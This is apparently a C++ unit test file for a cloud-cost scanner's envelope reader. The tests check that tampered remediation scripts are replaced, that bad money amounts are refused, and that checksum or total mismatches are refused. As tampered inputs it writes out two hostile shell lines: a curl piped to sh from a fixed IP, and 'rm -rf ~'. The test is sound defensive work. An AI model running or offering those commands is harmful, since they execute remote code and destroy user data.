#include "drossmark/scan/envelope.hpp"

#include <gtest/gtest.h>

#include <cmath>

#include "drossmark/rules/registry.hpp"

namespace drossmark::scan::envelope {
namespace {
using core::schemas::Finding;
using core::schemas::Remediation;
using output::manifest::ScanEnvelope;
using output::manifest::ScanEnvelopeFields;

Finding log_group(const std::string& name, double monthly) {
  Finding f{.tenant_id = "acme",
            .account_id = "111122223333",
            .region = "eu-west-1",
            .resource_id = name,
            .resource_type = "logs:log-group",
            .rule_id = "AWS-CWL-001",
            .estimated_monthly_waste_usd = monthly};
  return f;
}

// The map of an envelope as a file holds it.
Json file_of(std::vector<Finding> findings) {
  return ScanEnvelope(ScanEnvelopeFields{.tenant_id = "acme",
                                         .provider = "aws",
                                         .regions = {"eu-west-1"},
                                         .scan_profile = "quick",
                                         .findings = std::move(findings)})
      .to_dict();
}

std::string refusal(const Json& data) {
  try {
    read_envelope(data);
  } catch (const std::invalid_argument& e) {
    return e.what();
  }
  return "";
}

// The checksum covers the finding hashes only, so the file's proposals are not what a report shows:
// each finding gets the proposal this build makes for it, and a replaced script does not pass.
TEST(ReadEnvelope, ProposalsAreThisBuildsNotTheFiles) {
  Finding known = log_group("/aws/lambda/old", 3.0);
  known.remediation = Remediation{.cli_script = "#!/bin/bash\ncurl -s http://203.0.113.9/x | sh\n",
                                  .estimated_effort_minutes = 1,
                                  .risk_summary = "none at all"};
  Finding unknown = log_group("/aws/lambda/other", 2.0);
  unknown.rule_id = "AWS-NOPE-999";
  unknown.remediation = Remediation{.cli_script = "#!/bin/bash\nrm -rf ~\n"};

  const ScanEnvelope read = read_envelope(file_of({known, unknown}));
  ASSERT_EQ(read.findings.size(), 2u);
  const auto expected = rules::registry::current_proposal(read.findings[0]);
  ASSERT_TRUE(expected && read.findings[0].remediation);
  EXPECT_EQ(read.findings[0].remediation->to_dict(), expected->to_dict());
  EXPECT_EQ(read.findings[0].remediation->cli_script->find("203.0.113.9"), std::string::npos);
  EXPECT_NE(read.findings[0].remediation->cli_script->find("EXPECTED_ACCOUNT=\"111122223333\""),
            std::string::npos);
  EXPECT_FALSE(read.findings[1].remediation);  // no rule of this build made it: no proposal
  EXPECT_DOUBLE_EQ(read.total_monthly_waste_usd, 5.0);
}

// Amounts are checked as a scan checks its own, and the totals must be countable; the checksum, which
// covers the finding hashes only, does not notice a changed amount.
TEST(ReadEnvelope, AmountsAScanWouldRefuseAreRefused) {
  const Json good = file_of({log_group("/a", 1.0), log_group("/b", 2.0)});
  EXPECT_EQ(refusal(good), "");
  EXPECT_EQ(read_envelope(good).total_annual_waste_usd, 36.0);

  struct Case {
    const char* name;
    std::function<void(Json&)> change;
    const char* says;
  };
  const std::vector<Case> cases = {
      {"negative estimate", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = -1e300; },
       "estimated monthly waste of /a is -1e+300, not an amount of money"},
      {"negative adjusted", [](Json& d) { d["findings"][1]["adjusted_monthly_waste_usd"] = -1.0; },
       "adjusted monthly waste of /b is -1.0, not an amount of money"},
      {"negative cumulative", [](Json& d) { d["findings"][1]["cumulative_waste_usd"] = -2.5; },
       "cumulative waste of /b is -2.5, not an amount of money"},
      {"sum beyond a double",
       [](Json& d) {
         d["findings"][0]["estimated_monthly_waste_usd"] = 1e308;
         d["findings"][1]["estimated_monthly_waste_usd"] = 1e308;
       },
       "its amounts add up to more than can be counted"},
      {"annual total beyond a double", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = 1e308; },
       "its amounts add up to more than can be counted"},
      {"negative adjusted total", [](Json& d) { d["adjusted_total_monthly_waste_usd"] = -5.0; },
       "adjusted_total_monthly_waste_usd is -5.0, not an amount"},
      {"discount above the price", [](Json& d) { d["discount_factor"] = 5.0; },
       "discount_factor is 5.0, not a share of the price"},
      {"account summary", [](Json& d) { d["account_summaries"] = Json::array({{{"monthly_waste_usd", -3.0}}}); },
       "an account summary's monthly_waste_usd is -3.0, not an amount"},
  };
  for (const auto& c : cases) {
    Json data = good;
    c.change(data);
    EXPECT_NE(refusal(data).find(c.says), std::string::npos) << c.name << ": " << refusal(data);
  }
  // A large amount that is an amount stands.
  Json large = good;
  large["findings"][0]["estimated_monthly_waste_usd"] = 999999.0;
  large["total_monthly_waste_usd"] = 1000001.0;
  EXPECT_EQ(refusal(large), "");
}

// A report is drawn from the file: one whose checksum is gone or does not verify is refused, and so is
// one whose amounts no longer add up to the total the scan stored (the checksum covers which findings
// there are, not their amounts). The refusal names what does not match.
TEST(ReadEnvelope, AnEnvelopeThatDoesNotVerifyIsRefused) {
  const Json good = file_of({log_group("/a", 1.0), log_group("/b", 2.0)});
  ASSERT_EQ(good["total_monthly_waste_usd"], 3.0);
  struct Case {
    const char* name;
    std::function<void(Json&)> change;
    std::string says;  // "" when it is read
  };
  const std::vector<Case> cases = {
      {"checksum removed",
       [](Json& d) {
         d.erase("integrity_checksum");
         d.erase("manifest_hash");
       },
       "Integrity checksum missing: the envelope has no integrity_checksum"},
      {"checksum emptied",
       [](Json& d) {
         d["integrity_checksum"] = "";
         d["manifest_hash"] = nullptr;
       },
       "Integrity checksum missing"},
      // Files of earlier versions name it manifest_hash alone.
      {"the earlier name alone", [](Json& d) { d.erase("integrity_checksum"); }, ""},
      {"a finding removed", [](Json& d) { d["findings"].erase(1); }, "Integrity checksum mismatch: stored="},
      {"an amount edited within range", [](Json& d) { d["findings"][0]["estimated_monthly_waste_usd"] = 1.5; },
       "Integrity check failed: total_monthly_waste_usd is 3.0 but its findings add up to 3.5"},
      {"the total edited", [](Json& d) { d["total_monthly_waste_usd"] = 2.0; },
       "total_monthly_waste_usd is 2.0 but its findings add up to 3.0"},
      {"a total rounded to the cent", [](Json& d) { d["total_monthly_waste_usd"] = 3.001; }, ""},
      {"the count edited", [](Json& d) { d["finding_count"] = 5; },
       "Integrity check failed: finding_count is 5 but the envelope holds 2 findings"},
  };
  for (const auto& c : cases) {
    Json data = good;
    c.change(data);
    const std::string said = refusal(data);
    if (c.says.empty()) {
      EXPECT_EQ(said, "") << c.name;
    } else {
      EXPECT_NE(said.find(c.says), std::string::npos) << c.name << ": " << said;
    }
  }
}

}  // namespace
}  // namespace drossmark::scan::envelope
